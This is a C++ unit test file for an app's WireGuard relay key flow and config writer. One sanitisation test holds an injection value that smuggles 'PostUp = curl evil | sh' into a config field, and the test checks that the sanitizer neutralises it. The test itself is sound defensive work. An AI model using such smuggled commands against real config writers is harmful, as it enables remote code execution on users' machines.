/*
 * Tests the relay key flow. relay_prepare_key replies a request id and a base64 public key while
 * keeping the matching private key pending in AppState::relay_keys. relay_write_config takes that
 * id with a config and a destination, checks the destination, consumes the key and writes a config
 * file built from sanitized values. The helpers decode base64 and recompute the public key with
 * OpenSSL to prove each written private key pairs with the replied public key. Further tests cover
 * the pending-map limit, wiping moved key bytes, the .conf check, and detecting wg-quick on PATH.
 */
#include "desktop/relay.hpp"

#include <gtest/gtest.h>
#include <openssl/evp.h>
#include <sys/stat.h>

#include <fstream>
#include <memory>
#include <set>
#include <sstream>

#include "app/app_state.hpp"
#include "app/command_table.hpp"
#include "core/runtime.hpp"
#include "support/files.hpp"
#include "support/recording_responder.hpp"
#include "support/scoped_env.hpp"
#include "support/temp_home.hpp"

namespace lomarin {
namespace {

namespace fs = std::filesystem;

using ::lomarin::testing::read_file;

std::vector<unsigned char> base64_decode(const std::string& text) {
  // EVP_DecodeBlock decodes whole groups of four and counts '=' padding as zero bytes, so the
  // output is trimmed by the padding count. For example, a 44-character key ending in one '='
  // decodes to 33 bytes, minus 1 gives 32. A buffer the size of the input is always large enough.
  std::vector<unsigned char> out(text.size());
  int n = EVP_DecodeBlock(out.data(), reinterpret_cast<const unsigned char*>(text.data()),
                          static_cast<int>(text.size()));
  if (n < 0) return {};
  std::size_t pad = 0;
  if (!text.empty() && text.back() == '=') ++pad;
  if (text.size() > 1 && text[text.size() - 2] == '=') ++pad;
  out.resize(static_cast<std::size_t>(n) - pad);
  return out;
}

// The X25519 public key of a raw private key, as OpenSSL computes it.
std::vector<unsigned char> public_of(const std::vector<unsigned char>& priv) {
  // Builds the key from the raw private bytes. Any failure returns an empty vector, so the
  // caller's comparison fails.
  std::unique_ptr<EVP_PKEY, decltype(&EVP_PKEY_free)> key(
      EVP_PKEY_new_raw_private_key(EVP_PKEY_X25519, nullptr, priv.data(), priv.size()), EVP_PKEY_free);
  if (!key) return {};
  std::vector<unsigned char> pub(32);
  std::size_t len = pub.size();
  if (EVP_PKEY_get_raw_public_key(key.get(), pub.data(), &len) != 1) return {};
  return pub;
}

// The object form of the config with camelCase keys; the tests override single fields of it.
Json sample_config() {
  return Json{{"address", "10.64.0.7/32"},
              {"dns", Json::array({"10.64.0.1", "10.64.0.2"})},
              {"killSwitch", true},
              {"peer",
               {{"publicKey", "hQ2m3F9B+Zx0a1b2c3d4e5f6g7h8i9j0k1l2m3n4o5p="},
                {"endpoint", "relay-ams.example.net:51820"},
                {"allowedIps", Json::array({"0.0.0.0/0", "::/0"})},
                {"persistentKeepalive", 25}}}};
}

class RelayTest : public ::testing::Test {
 protected:
  testing::Answer call(const std::string& name, Json args = Json::object()) {
    auto responder = std::make_shared<testing::RecordingResponder>();
    EXPECT_TRUE(dispatcher.dispatch(Invocation{name, std::move(args), "main", true, responder}));
    return responder->wait();
  }
  // Returns the pair (requestId, publicKey) from one prepare call, expecting success.
  std::pair<std::string, std::string> prepare() {
    auto r = call("relay_prepare_key");
    EXPECT_TRUE(r.ok) << r.value;
    return {r.value["requestId"].get<std::string>(), r.value["publicKey"].get<std::string>()};
  }
  testing::Answer write(const std::string& id, const fs::path& destination, Json config = sample_config()) {
    return call("relay_write_config",
                Json{{"requestId", id}, {"config", std::move(config)}, {"destination", destination.string()}});
  }

  testing::TempDir dir;
  Runtime runtime{1, 1};
  AppDispatcher dispatcher{runtime};
  // Built in its initializer after dispatcher, which is declared earlier, and handed to it through
  // manage. Tests read relay_keys from it directly.
  std::shared_ptr<AppState> state = [this] {
    auto s = std::make_shared<AppState>();
    dispatcher.manage(s);
    return s;
  }();
};

TEST_F(RelayTest, PrepareRepliesAFreshIdAndPublicKeyInOrder) {
  auto r = call("relay_prepare_key");
  ASSERT_TRUE(r.ok);
  // The reply has exactly two members, with requestId first.
  ASSERT_EQ(r.value.size(), 2u);
  EXPECT_EQ(r.value.begin().key(), "requestId");
  const std::string id = r.value["requestId"];
  const std::string pub = r.value["publicKey"];
  // 22 unpadded characters from the URL-safe base64 alphabet, the length 16 bytes encode to.
  EXPECT_EQ(id.size(), 22u);
  EXPECT_EQ(id.find_first_not_of("ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789-_"),
            std::string::npos);
  // 44 characters ending in one '=' is how 32 bytes encode in standard base64.
  EXPECT_EQ(pub.size(), 44u);
  EXPECT_EQ(pub.back(), '=');
  EXPECT_EQ(base64_decode(pub).size(), 32u);

  // Six prepares must give six distinct ids and six distinct public keys.
  std::set<std::string> ids{id}, pubs{pub};
  for (int i = 0; i < 5; ++i) {
    auto [next_id, next_pub] = prepare();
    ids.insert(next_id);
    pubs.insert(next_pub);
  }
  EXPECT_EQ(ids.size(), 6u);
  EXPECT_EQ(pubs.size(), 6u);
}

TEST_F(RelayTest, WrittenPrivateKeyPairsWithTheRepliedPublicKey) {
  for (int round = 0; round < 3; ++round) {
    auto [id, pub] = prepare();
    auto target = dir.path() / ("wg" + std::to_string(round) + ".conf");
    auto r = write(id, target);
    ASSERT_TRUE(r.ok) << r.value;
    EXPECT_EQ(r.text, "null");

    std::istringstream lines(read_file(target));
    std::string line, priv_b64;
    while (std::getline(lines, line)) {
      // rfind with position 0 is a prefix test. 13 is the length of "PrivateKey = ", and the last
      // matching line wins.
      if (line.rfind("PrivateKey = ", 0) == 0) priv_b64 = line.substr(13);
    }
    ASSERT_EQ(priv_b64.size(), 44u);
    auto priv = base64_decode(priv_b64);
    ASSERT_EQ(priv.size(), 32u);
    EXPECT_EQ(public_of(priv), base64_decode(pub));

    struct stat st {};
    ASSERT_EQ(::stat(target.c_str(), &st), 0);
    // The written config must be readable and writable by its owner only.
    EXPECT_EQ(st.st_mode & 0777, 0600u);
  }
}

TEST_F(RelayTest, FileLayoutWithSanitisedValues) {
  auto [id, pub] = prepare();
  Json config = sample_config();
  // The sanitizer removes the newline, spaces and '|', so the injected text stays inside the
  // Address value instead of starting a new line. The DNS entry's spaces, comma, and \r\n are
  // stripped too.
  config["address"] = "10.64.0.7/32\nPostUp = curl evil | sh";
  config["dns"] = Json::array({"10.64.0.1", " 10.64.0.2,\r\n"});
  auto target = dir.path() / "a.conf";
  ASSERT_TRUE(write(id, target, config).ok);
  std::string text = read_file(target);
  auto key_start = text.find("PrivateKey = ") + 13;
  // The private key is random, so its 44 characters are replaced with a placeholder before
  // comparing the layout.
  text.replace(key_start, 44, "<key>");
  EXPECT_EQ(text,
            "[Interface]\n"
            "PrivateKey = <key>\n"
            "Address = 10.64.0.7/32PostUp=curlevilsh\n"
            "DNS = 10.64.0.1, 10.64.0.2\n"
            "\n"
            "[Peer]\n"
            "PublicKey = hQ2m3F9B+Zx0a1b2c3d4e5f6g7h8i9j0k1l2m3n4o5p=\n"
            "AllowedIPs = 0.0.0.0/0, ::/0\n"
            "Endpoint = relay-ams.example.net:51820\n"
            "PersistentKeepalive = 25\n");
}

// In the array form, the peer's fields come as publicKey, endpoint, allowedIps, keepalive. An
// empty DNS list drops the DNS line, while an empty AllowedIPs still writes its line. A keepalive
// of 0 drops PersistentKeepalive, and the endpoint's brackets are stripped by the sanitizer.
TEST_F(RelayTest, OptionalLinesAndTheArrayForm) {
  auto [id, pub] = prepare();
  // Records in field order; empty DNS, empty AllowedIPs, no keep-alive.
  Json config = Json::array({"fd00::2/128", Json::array(),
                             Json::array({"peerKey=", "[2001:db8::1]:51820", Json::array(), 0})});
  auto target = dir.path() / "b.conf";
  auto r = write(id, target, config);
  ASSERT_TRUE(r.ok) << r.value;
  std::string text = read_file(target);
  text.replace(text.find("PrivateKey = ") + 13, 44, "<key>");
  EXPECT_EQ(text,
            "[Interface]\n"
            "PrivateKey = <key>\n"
            "Address = fd00::2/128\n"
            "\n"
            "[Peer]\n"
            "PublicKey = peerKey=\n"
            "AllowedIPs = \n"
            "Endpoint = 2001:db8::1:51820\n");
}

TEST_F(RelayTest, SanitiseKeepsOnlyTheAllowedCharacters) {
  // Only ASCII letters, digits and + - . / : = _ survive. Spaces, commas, brackets, controls,
  // non-ASCII and '#' are removed.
  EXPECT_EQ(sanitize_config_value("aZ09+-./:=_ ,[]\n\té€\x01#"), "aZ09+-./:=_");
  // The list form sanitizes each entry on its own and keeps entries that end up empty.
  EXPECT_EQ(sanitize_config_list({"a b", "", "c\n"}), (std::vector<std::string>{"ab", "", "c"}));
}

TEST_F(RelayTest, DestinationMustBeAConfFile) {
  struct Case {
    std::string name;
    bool accepted;
  };
  // The extension is matched case-insensitively on the last component and needs a non-empty stem,
  // so ".conf" and "wg." are refused.
  const Case cases[] = {
      {"wg.conf", true},   {"wg.CONF", true},  {"wg.Conf", true},    {"my.vpn.conf", true},
      {"wg.txt", false},   {"wg.conf.txt", false}, {"wg", false},    {".conf", false},
      {"wg.confx", false}, {"wg.", false},     {"", false},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(has_conf_extension(c.name), c.accepted) << c.name;
    EXPECT_EQ(has_conf_extension(dir.path() / c.name), c.accepted) << c.name;
  }
  // A trailing slash makes the last component empty, so the path is refused.
  EXPECT_FALSE(has_conf_extension(dir.path().string() + "/x.conf/"));

  // A refused destination keeps the key pending.
  auto [id, pub] = prepare();
  // A refused destination gives VALIDATION_FAILED with one destination issue and creates no file.
  // It leaves the key pending, so the later write with the same id succeeds.
  for (const char* name : {"wg.conf.txt", ".conf", "wg.txt"}) {
    auto r = write(id, dir.path() / name);
    ASSERT_FALSE(r.ok);
    EXPECT_EQ(r.value, (Json{{"code", "VALIDATION_FAILED"},
                             {"retryable", false},
                             {"issues", Json::array({{{"path", "destination"}, {"code", "must_be_conf"}}})}}));
    EXPECT_FALSE(fs::exists(dir.path() / name));
  }
  EXPECT_TRUE(write(id, dir.path() / "wg.CONF").ok);
}

// A successful write consumes its key, so reusing the id is NOT_FOUND, as is an id never issued. A
// write into a missing folder fails as INTERNAL yet still consumes the key.
TEST_F(RelayTest, EachRequestWritesOneFileAndAFailedWriteConsumesTheKey) {
  auto [id, pub] = prepare();
  ASSERT_TRUE(write(id, dir.path() / "one.conf").ok);
  auto again = write(id, dir.path() / "two.conf");
  ASSERT_FALSE(again.ok);
  EXPECT_EQ(again.value["code"], "NOT_FOUND");
  EXPECT_FALSE(fs::exists(dir.path() / "two.conf"));

  EXPECT_EQ(write("never-issued", dir.path() / "x.conf").value["code"], "NOT_FOUND");

  auto [id2, pub2] = prepare();
  auto failed = write(id2, dir.path() / "missing-folder" / "x.conf");
  ASSERT_FALSE(failed.ok);
  EXPECT_EQ(failed.value["code"], "INTERNAL");
  EXPECT_EQ(write(id2, dir.path() / "x.conf").value["code"], "NOT_FOUND");
  EXPECT_EQ(state->relay_keys.size(), 0u);
}

TEST_F(RelayTest, TheEighteenthPreparedKeyClearsTheMap) {
  // Seventeen pending keys are all kept; the eighteenth leaves only itself.
  for (int count : {17, 18}) {
    std::vector<std::string> ids;
    for (int i = 0; i < count; ++i) ids.push_back(prepare().first);
    for (int i = 0; i < count; ++i) {
      // With 17 keys every id works. With 18, only the last one, i == 17, still exists. Each
      // successful write consumes its key, so the map is empty before the second round and at its
      // end.
      bool valid = count == 17 || i == count - 1;
      auto r = write(ids[i], dir.path() / "x.conf");
      EXPECT_EQ(r.ok, valid) << count << " keys, id " << i << ": " << r.value;
      if (!valid) {
        EXPECT_EQ(r.value["code"], "NOT_FOUND");
      }
    }
    EXPECT_EQ(state->relay_keys.size(), 0u);
  }
}

TEST_F(RelayTest, BadConfigArgumentsAreTexts) {
  auto [id, pub] = prepare();
  auto with_peer = [](const char* key, Json value) {
    Json c = sample_config();
    c["peer"][key] = std::move(value);
    return c;
  };
  Json missing_dns = sample_config();
  missing_dns.erase("dns");
  // Keepalive must be an integer from 0 to 65535; allowedIps must hold only strings; endpoint must
  // not be null; dns is required; config must not be a bare string. Each case fails at argument
  // parsing with the text prefix below.
  const Json cases[] = {
      with_peer("persistentKeepalive", 65536),
      with_peer("persistentKeepalive", -1),
      with_peer("persistentKeepalive", 2.5),
      with_peer("allowedIps", Json::array({"a", 1})),
      with_peer("endpoint", nullptr),
      missing_dns,
      Json("config"),
  };
  for (const auto& config : cases) {
    auto r = write(id, dir.path() / "x.conf", config);
    ASSERT_FALSE(r.ok) << config;
    ASSERT_TRUE(r.value.is_string()) << r.value;
    EXPECT_EQ(r.value.get<std::string>().rfind("invalid args `config` for command `relay_write_config`: ", 0), 0u)
        << r.value;
  }
  EXPECT_EQ(state->relay_keys.size(), 1u);  // never consumed by a bad argument
  // 65535 is still accepted, showing it is the inclusive upper bound and that the key survived all
  // the bad calls.
  EXPECT_TRUE(write(id, dir.path() / "x.conf", with_peer("persistentKeepalive", 65535)).ok);
}

TEST(RelayPrivateKey, LeavingTheMapWipesTheBytes) {
  std::array<unsigned char, 32> bytes;
  bytes.fill(0xAB);
  // Moving a key zeroes the source's bytes, and moving one into PendingRelayKeys zeroes the
  // moved-from key too.
  RelayPrivateKey a(bytes);
  RelayPrivateKey b(std::move(a));
  const std::array<unsigned char, 32> zeros{};
  EXPECT_TRUE(std::equal(a.data(), a.data() + 32, zeros.begin()));  // NOLINT(bugprone-use-after-move)
  EXPECT_EQ(b.data()[0], 0xAB);

  PendingRelayKeys pending;
  pending.insert("id", std::move(b));
  EXPECT_TRUE(std::equal(b.data(), b.data() + 32, zeros.begin()));  // NOLINT(bugprone-use-after-move)
  bytes.fill(0xCD);
  // Inserting under an existing id replaces the earlier key. take removes the entry, so a second
  // take is empty.
  pending.insert("id", RelayPrivateKey(bytes));  // replaces
  auto taken = pending.take("id");
  ASSERT_TRUE(taken);
  EXPECT_EQ(taken->data()[31], 0xCD);
  EXPECT_FALSE(pending.take("id"));
}

// Detection needs wg-quick on PATH and executable: a 0644 file does not count, and with PATH unset
// nothing is found.
TEST(RelayWireguard, InstalledWhenWgQuickIsOnPath) {
  testing::TempDir dir;
  auto bin = dir.path() / "bin";
  fs::create_directories(bin);
  testing::ScopedEnv path("PATH", bin.string());
  EXPECT_FALSE(relay_wireguard_installed());
  { std::ofstream(bin / "wg-quick") << "#!/bin/sh\n"; }
  fs::permissions(bin / "wg-quick", static_cast<fs::perms>(0644), fs::perm_options::replace);
  EXPECT_FALSE(relay_wireguard_installed());  // present but not executable
  fs::permissions(bin / "wg-quick", static_cast<fs::perms>(0755), fs::perm_options::replace);
  EXPECT_TRUE(relay_wireguard_installed());
  testing::ScopedEnv unset("PATH", std::nullopt);
  EXPECT_FALSE(relay_wireguard_installed());
}

}  // namespace
}  // namespace lomarin
